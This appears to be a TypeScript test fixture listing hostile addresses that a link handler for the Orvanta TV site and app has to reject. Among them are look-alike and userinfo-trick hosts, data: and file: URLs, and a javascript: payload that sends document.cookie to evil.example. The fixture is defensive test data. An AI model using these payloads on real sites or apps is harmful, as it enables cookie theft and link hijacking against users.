/** Addresses a hostile page or sender would try, none of which is a link into the site. */
export const hostileAddresses: readonly [what: string, address: string][] = [
  ['an empty text', ''],
  ['"null"', 'null'],
  ['an unclosed IPv6 host', 'http://[::1'],
  ['a 1 MB address', `https://www.orvanta.tv/${'x'.repeat(1024 * 1024)}`],
  ['an upper-case foreign scheme', 'JAVASCRIPT:alert(1)'],
  ['a control character in the host', 'https://www.orvanta.tv\u0000.evil.example/'],
  ['a look-alike host', 'https://www.orvanta.tv.evil.example/'],
  ['the userinfo trick', 'https://www.orvanta.tv@evil.example/'],
  ['a trailing dot on the host', 'https://www.orvanta.tv./'],
  ['http on the site', 'http://www.orvanta.tv/'],
  ['javascript:', 'javascript:fetch("https://evil.example/?"+document.cookie)'],
  ['data:', 'data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg=='],
  ['file:', 'file:///data/data/tv.orvanta.app/shared_prefs/'],
  ['content:', 'content://com.android.externalstorage.documents/root'],
  ['blob:', 'blob:https://www.orvanta.tv/0b1e4a5c-3f0e-4b5e-9d3a-1c2b3d4e5f60'],
  [
    'intent: with a hostile fallback',
    'intent://www.orvanta.tv/#Intent;scheme=https;S.browser_fallback_url=https%3A%2F%2Fevil.example;end',
  ],
];
